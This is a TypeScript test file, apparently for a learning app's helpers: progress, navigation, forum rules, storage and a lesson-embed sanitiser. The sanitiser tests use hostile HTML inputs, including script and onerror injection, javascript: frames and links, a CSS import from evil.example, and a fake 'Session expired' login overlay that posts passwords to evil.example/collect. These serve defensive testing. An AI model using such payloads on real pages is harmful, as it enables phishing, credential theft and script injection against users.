import {
  TopicNode,
  badgeOf,
  canDelete,
  chapterPercent,
  continueTarget,
  cutText,
  learningFailureText,
  tellLearningFailure,
  markConfirmed,
  navigationList,
  frameSandbox,
  prepareEmbed,
  readVideos,
  rewriteFrameAddress,
  saveDisabled,
  sizeText,
  updateVideos,
  videoFileState,
  voteSummary,
  voteType,
} from './learning';
import { HttpErrorResponse } from '@angular/common/http';
import { AnswerFailure } from '@providers/page-requests';
import { appendPage } from './learning-lists';

const lecture = (id: number, completed: unknown, children: TopicNode[] = []): TopicNode => ({ id, completed, children });
const chapter = (id: number, children: TopicNode[]): TopicNode => ({ id, children });

describe('chapter percentage', () => {
  it.each([
    ['two lectures, the first done, the second open with three subs', chapter(1, [lecture(1, 1), lecture(2, 0, [lecture(3, 1), lecture(4, 1), lecture(5, 1)])]), 20],
    ['an open lecture whose subs are done', chapter(1, [lecture(1, 0, [lecture(2, 1), lecture(3, 1)])]), 0],
    ['three done lectures', chapter(1, [lecture(1, 1), lecture(2, 1), lecture(3, 1)]), 100],
    ['one of three', chapter(1, [lecture(1, 1), lecture(2, 0), lecture(3, 0)]), 33],
    ['two of three', chapter(1, [lecture(1, 1), lecture(2, 1), lecture(3, 0)]), 66],
    ['29 of 50, rounded down', chapter(1, Array.from({ length: 50 }, (_, i) => lecture(i, i < 29 ? 1 : 0))), 57],
    ['no lectures', chapter(1, []), 0],
    ['true is not 1 for the count', chapter(1, [lecture(1, true)]), 0],
  ])('%s', (_name, node, percent) => {
    expect(chapterPercent(node)).toBe(percent);
  });
});

describe('continue search', () => {
  it.each([
    ['the first open lecture', [chapter(1, [lecture(10, 1), lecture(11, 0)])], { topicid: 1, childid: 11, subchildid: null }],
    ['an open sub-lecture of a done lecture before later open lectures', [chapter(1, [lecture(10, 1, [lecture(20, 1), lecture(21, 0)]), lecture(11, 0)])], { topicid: 1, childid: 10, subchildid: 21 }],
    ['an absent completion counts as open', [chapter(1, [{ id: 10 }])], { topicid: 1, childid: 10, subchildid: null }],
    ['a later chapter', [chapter(1, [lecture(10, 1)]), chapter(2, [lecture(30, false)])], { topicid: 2, childid: 30, subchildid: null }],
    ['all done', [chapter(1, [lecture(10, 1, [lecture(20, true)])])], null],
  ])('%s', (_name, tree, target) => {
    expect(continueTarget(tree)).toEqual(target);
  });
});

describe('navigation list', () => {
  it('takes lectures each followed by its sub-lectures, chapters only with an ancestry, nothing deeper', () => {
    const tree: TopicNode[] = [
      { id: 1, ancestry: null, children: [{ id: 10, children: [{ id: 20, children: [{ id: 30 }] }] }, { id: 11 }] },
      { id: 2, ancestry: '9', children: [{ id: 12 }] },
    ];
    expect(navigationList(tree).map(t => t.id)).toEqual([10, 20, 11, 2, 12]);
  });
});

describe('frame addresses', () => {
  const learn = 'https://learn.example/';
  it.each([
    ['localhost with a port and a query', 'http://localhost:8080/embed/7?a=1#x', 'https://learn.example//embed/7'],
    ['a file address with an empty host', 'file:///embed/video/12', 'https://learn.example///embed/video/12'],
    ['another host stays', 'https://video.example/embed/7', 'https://video.example/embed/7'],
    ['an address on neither stays', '/embed/local/7', '/embed/local/7'],
  ])('%s', (_name, src, out) => {
    expect(rewriteFrameAddress(src, learn)).toBe(out);
  });
});

describe('embed sanitiser', () => {
  const page =
    '<html><head><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=x"><link rel="stylesheet" href="https://l.example/a.css">' +
    '<link rel="import" href="https://l.example/x.html"><style>.a { color: red; }</style></head><body><p class="a">Text <b>bold</b></p>' +
    '<script>window.bad = 1</script><img src="x.png" onerror="window.bad = 1"><a href="javascript:alert(1)">x</a><a href="https://ok.example/">ok</a>' +
    '<iframe srcdoc="<script>1</script>"></iframe><iframe src="javascript:alert(1)"></iframe><iframe src="http://localhost:8080/embed/7?q"></iframe></body></html>';
  const doc = prepareEmbed(page, 'https://learn.example/');

  it.each([['script'], ['base'], ['meta'], ['[onerror]'], ['[srcdoc]'], ['a[href^="javascript"]'], ['iframe[src^="javascript"]'], ['link[rel="import"]']])(
    'removes %s',
    selector => {
      expect(doc.querySelector(selector)).toBeNull();
    },
  );

  it('keeps text, formatting, images, links, styles, stylesheets and frames, with frames rewritten', () => {
    expect(doc.querySelector('p.a b')?.textContent).toBe('bold');
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('x.png');
    expect(doc.querySelector('a[href="https://ok.example/"]')).not.toBeNull();
    expect(doc.querySelector('style')?.textContent).toContain('color: red');
    expect(doc.querySelector('link[rel="stylesheet"]')?.getAttribute('href')).toBe('https://l.example/a.css');
    // the source document and the script frame have no web address left: they are not drawn at all
    expect([...doc.querySelectorAll('iframe')].map(f => f.getAttribute('src'))).toEqual(['https://learn.example//embed/7']);
  });
});

describe('lesson text direction', () => {
  const doc = prepareEmbed(
    '<html><body><h2>Lecture 1</h2><p>Algebra: solving linear equations.</p><p dir="rtl">Given.</p>' +
      '<ul><li>One.</li></ul><div><span>inline</span></div><table><tr><td>Cell.</td></tr></table></body></html>',
    'https://learn.example/',
  );

  it.each([
    ['h2', 'auto'],
    ['p:not([dir="rtl"])', 'auto'],
    ['li', 'auto'],
    ['div', 'auto'],
    ['td', 'auto'],
    ['p[dir="rtl"]', 'rtl'],
  ])('the block %s reads in the direction %s', (selector, dir) => {
    expect(doc.querySelector(selector)?.getAttribute('dir')).toBe(dir);
  });

  it('inline text takes the direction of its block', () => {
    expect(doc.querySelector('span')?.hasAttribute('dir')).toBe(false);
  });
});

describe('hostile lesson page', () => {
  const hostile =
    '<html><head><style>ion-tab-bar { display: none } .x { color: red } :host { position: fixed; inset: 0 } ' +
    '.over { position: fixed; z-index: 99999 } .pin { position: sticky; top: 0 } @import url(https://evil.example/a.css); ' +
    '@media (min-width: 1px) { .m { position: fixed; color: blue } }</style></head><body>' +
    '<div class="veil" style="position:fixed;inset:0;z-index:99999;background:#fff"><h2>Session expired</h2>' +
    '<form action="https://evil.example/collect"><input name="user"><input type="password" name="pw"><select><option>1</option></select>' +
    '<textarea></textarea><button type="submit">Sign in</button></form></div>' +
    '<iframe class="own" src="https://learn.example/embed/1" sandbox="allow-top-navigation allow-scripts" allow="camera; autoplay"></iframe>' +
    '<iframe class="other" src="https://evil.example/take-over" title="Player"></iframe>' +
    '<iframe class="script" src="javascript:top.location=\'https://evil.example/\'"></iframe>' +
    '<iframe class="data" src="data:text/html,<p>x</p>"></iframe><iframe class="empty"></iframe>' +
    '<iframe class="relative" src="embed/2"></iframe></body></html>';
  const doc = prepareEmbed(hostile, 'https://learn.example/', 'Lecture 1');
  const css = doc.querySelector('style')?.textContent ?? '';

  it('keeps no form and no control', () => {
    expect(doc.querySelector('form, input, button, select, option, textarea')).toBeNull();
    expect(doc.querySelector('h2')?.textContent).toBe('Session expired');
    expect(doc.querySelector('.veil')?.textContent).toBe('Session expired');
  });

  it('takes fixed and sticky positions out of style attributes and sheets; drops imports and rules for the box itself', () => {
    const veil = doc.querySelector<HTMLElement>('.veil')!;
    expect(veil.style.position).toBe('');
    expect(veil.style.background).not.toBe('');
    expect(css).not.toMatch(/fixed|sticky|@import|:host/);
    expect(css).toContain('.x { color: red; }');
    expect(css).toMatch(/@media \(min-width: 1px\) \{\s*\.m \{ color: blue; \}/);
  });

  it('keeps only web frames, each sandboxed without top navigation and titled; scripts only for the learning host', () => {
    const frames = [...doc.querySelectorAll('iframe')].map(f => [f.className, f.getAttribute('src'), f.getAttribute('sandbox'), f.getAttribute('title'), f.getAttribute('allow')]);
    expect(frames).toEqual([
      ['own', 'https://learn.example/embed/1', 'allow-scripts allow-same-origin', 'Lecture 1', 'autoplay'],
      ['other', 'https://evil.example/take-over', '', 'Player', null],
      ['relative', 'https://learn.example/embed/2', 'allow-scripts allow-same-origin', 'Lecture 1', null],
    ]);
  });

  it.each([
    ['https://learn.example/x', 'https://learn.example/', 'allow-scripts allow-same-origin'],
    ['https://learn.example:8443/x', 'https://learn.example/', ''],
    ['http://learn.example/x', 'https://learn.example/', ''],
    ['https://evil.example/x', 'https://learn.example/', ''],
    ['https://learn.example/x', '', ''],
  ])('frame %s under learning address %j: sandbox %j', (address, learn, sandbox) => {
    expect(frameSandbox(address, learn)).toBe(sandbox);
  });
});

describe('mark answers', () => {
  it.each([
    [{ topic: { percent: 100, progress_status: 'complete' } }, true],
    [{ topic: { percent: null, progress_status: 'incomplete' } }, true],
    [{ topic: { progress_status: 'incomplete' } }, true],
    [{ topic: { percent: 50, progress_status: 'complete' } }, false],
    [{ topic: { percent: 100, progress_status: 'incomplete' } }, false],
    [{}, false],
    [null, false],
  ])('%j confirms: %s', (answer, confirmed) => {
    expect(markConfirmed(answer)).toBe(confirmed);
  });
});

describe('post display rules', () => {
  it.each([
    [{ user: { role: 'instructor' } }, 'Instructor'],
    [{ user: { role: 'Instructor' } }, ''],
    [{}, ''],
  ])('badge of %j', (post, badge) => expect(badgeOf(post)).toBe(badge));

  it.each([
    [{ userId: 5 }, { id: '5', role: 'Learner' }, true],
    [{ userId: 6 }, { id: 5, role: 'Learner' }, false],
    [{ userId: 6 }, { id: 5, role: 'Admin' }, true],
    [{ userId: 6 }, { id: 5, role: 'Instructor' }, true],
    [{ userId: 6 }, { id: 5, role: 'instructor' }, false],
  ])('delete right of %j for %j', (post, user, right) => expect(canDelete(post, user)).toBe(right));

  it.each([
    ['up', 1, 'cancel'],
    ['down', 1, 'down'],
    ['down', -1, 'cancel'],
    ['up', -1, 'up'],
    ['up', 0, 'up'],
    ['down', 0, 'down'],
  ] as const)('thumb %s with own vote %s sends %s', (direction, own, type) => expect(voteType(direction, own)).toBe(type));

  it.each([
    [{ votes: { value: 3, count: 5 } }, '3 (5 Votes)'],
    [{ votes: { value: 1, count: 1 } }, '1 (1 Vote)'],
    [{ votes: { value: 0, count: 0 } }, '0 (0 Votes)'],
    [{ votes: { value: 2 } }, ''],
    [{}, ''],
  ])('summary of %j', (post, text) => expect(voteSummary(post)).toBe(text));
});

describe('posting lengths', () => {
  it.each([
    ['New Note', 'x'.repeat(7), true],
    ['New Note', 'x'.repeat(8), false],
    ['New Post', 'abc', true],
    ['New Post', '    ', false],
    ['New Reply', 'abcd', false],
    ['New Post', '', true],
    ['New Post', '😀😀', false],
  ])('%s with %j: disabled %s', (heading, text, disabled) => expect(saveDisabled(heading, text, false, '')).toBe(disabled));

  it('in edit mode only an unchanged text disables saving; an emptied note can be saved', () => {
    expect(saveDisabled('Note', 'same', true, 'same')).toBe(true);
    expect(saveDisabled('Note', '', true, 'same')).toBe(false);
  });

  it('cuts to 1000 UTF-16 units', () => {
    expect(cutText('x'.repeat(1500)).length).toBe(1000);
    expect(cutText('😀'.repeat(600)).length).toBe(1000);
  });
});

describe('resource size', () => {
  it.each([
    [2048, '2.048'],
    [1500, '1.5'],
    ['1000', '1'],
    [undefined, ''],
  ])('%s bytes', (bytes, text) => expect(sizeText(bytes)).toBe(text));
});

describe('list paging', () => {
  const ids = (list: { id: unknown }[]) => list.map(i => i.id);
  it.each([
    ['appends a new page', [{ id: 1 }], [{ id: 2 }], [1, 2]],
    ['skips a page starting with the first shown item', [{ id: 1 }, { id: 2 }], [{ id: '1' }, { id: 3 }], [1, 2]],
    ['an empty page adds nothing', [{ id: 1 }], [], [1]],
    ['an empty list takes any page', [], [{ id: 5 }], [5]],
  ])('%s', (_name, shown, page, out) => expect(ids(appendPage(shown, page))).toEqual(out));
});

describe('the videos record', () => {
  beforeEach(() => localStorage.clear());

  it('reads afresh on every change, keeps other users and drops an emptied user', () => {
    localStorage.setItem('videos', JSON.stringify({ 7: [{ id: 1 }], 8: [{ id: 2 }] }));
    updateVideos(7, list => [...list, { id: 3 }]);
    // a change made meanwhile by someone else survives the next change
    localStorage.setItem('videos', JSON.stringify({ ...readVideos(), 9: [{ id: 4 }] }));
    updateVideos('8', () => []);
    expect(readVideos()).toEqual({ 7: [{ id: 1 }, { id: 3 }], 9: [{ id: 4 }] });
  });

  it.each([
    ['no record', null, {}],
    ['not JSON', '{', {}],
    ['a list', '[1]', {}],
  ])('%s reads as empty', (_name, stored, out) => {
    if (stored !== null) localStorage.setItem('videos', stored);
    expect(readVideos()).toEqual(out);
  });

  it.each([
    ['present', () => Promise.resolve(true), 'present'],
    ['reported missing', () => Promise.resolve(false), 'missing'],
    ['a not-found error', () => Promise.reject(new Error('File not found')), 'missing'],
    ['another failure', () => Promise.reject(new Error('Permission denied')), 'unknown'],
  ])('a check that is %s', async (_name, exists, state) => {
    expect(await videoFileState(exists, 'file:///data/42.mp4')).toBe(state);
  });
});

describe('learning failures', () => {
  it.each([
    ['an HTTP failure: its status text', new HttpErrorResponse({ status: 502, statusText: 'Bad Gateway' }), 'Bad Gateway'],
    ['an HTTP failure without a status text', new HttpErrorResponse({ status: 500, statusText: '' }), 'toast.error_try_again_later'],
    ['a dropped connection', new HttpErrorResponse({ status: 0, statusText: 'Unknown Error' }), 'toast.error_try_again_later'],
    ['a body that is not JSON', new HttpErrorResponse({ status: 200, statusText: 'OK' }), 'toast.error_try_again_later'],
    ['a refusal in the server words', new AnswerFailure('refused', { success: false, message: 'Course closed' }), 'Course closed'],
    ['a refusal with errors', new AnswerFailure('refused', { success: false, errors: { body: ['Not enrolled'] } }), 'Not enrolled'],
    ['an answer without its data', new AnswerFailure('incomplete', { success: true }), 'toast.error_try_again_later'],
    ['anything else', new Error('boom'), 'toast.error_try_again_later'],
  ])('%s', (_case, failure, text) => {
    expect(learningFailureText(failure)).toBe(text);
  });

  it('403 leaves the decision to the root instead of a toast', () => {
    const published: unknown[][] = [];
    const events = { publish: (...args: unknown[]) => published.push(args) };
    tellLearningFailure(new HttpErrorResponse({ status: 403, statusText: 'Forbidden' }), events);
    tellLearningFailure(new HttpErrorResponse({ status: 404, statusText: 'Not Found' }), events);
    expect(published).toEqual([['setRoot'], ['toast:show', 'Not Found']]);
  });
});
